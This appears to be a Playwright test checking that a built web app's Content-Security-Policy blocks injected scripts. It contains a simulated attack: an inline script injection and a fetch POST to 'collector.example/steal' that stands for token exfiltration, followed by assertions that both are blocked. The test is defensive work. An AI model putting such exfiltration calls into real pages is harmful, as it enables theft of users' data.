import { expect, test, APP_PORT, PASSWORD } from "../account/signInRoad";
import { servePreviewBuild, type PreviewBuild } from "./previewBuild";

// The built app, served as it is deployed, under the Content-Security-Policy of its index.html:
// it works, and a script injected into the page neither runs nor sends anything elsewhere.

let preview: PreviewBuild | null = null;

test.describe.configure({ mode: "serial" });

test.beforeAll(async () => {
  test.setTimeout(120_000);
  preview = await servePreviewBuild(".reports/csp-build", APP_PORT + 1000);
});

test.afterAll(() => preview?.stop());

test("the built app signs in and shows the map under its policy, and refuses an injected script", async ({ road, page, context }) => {
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { violations: string[] }).violations = seen;
    document.addEventListener("securitypolicyviolation", (event) => seen.push(`${event.effectiveDirective} ${event.blockedURI}`));
    window.localStorage.setItem("tour_seen", "true");
  });
  await context.grantPermissions(["geolocation"]);
  await context.setGeolocation({ latitude: 38.706891, longitude: -9.127237 });
  const violations = () => page.evaluate(() => (window as unknown as { violations: string[] }).violations);

  const response = await page.goto(preview!.url);
  expect(await response?.text()).toContain('http-equiv="Content-Security-Policy"');
  await road.signIn("ana.silva@zolto.test", PASSWORD);
  await expect(road.home()).toBeVisible();
  await expect(road.button("map_address")).not.toHaveText("");
  await expect(page.locator('img.leaflet-tile[src*="/basemap/"]').first()).toBeVisible();
  expect(await violations()).toEqual([]);

  // What an injection would try: run inline code, load a script, send the tokens away.
  const injected = await page.evaluate(async () => {
    const inline = document.createElement("script");
    inline.textContent = "window.ran = true";
    document.head.append(inline);
    const sent = await fetch("https://collector.example/steal", { method: "POST", body: "x" }).then(
      () => true,
      () => false,
    );
    return { ran: (window as unknown as { ran?: boolean }).ran === true, sent };
  });
  expect(injected).toEqual({ ran: false, sent: false });
  await expect.poll(violations).toEqual(expect.arrayContaining([expect.stringMatching(/^script-src/), expect.stringMatching(/^connect-src https:\/\/collector\.example/)]));
});
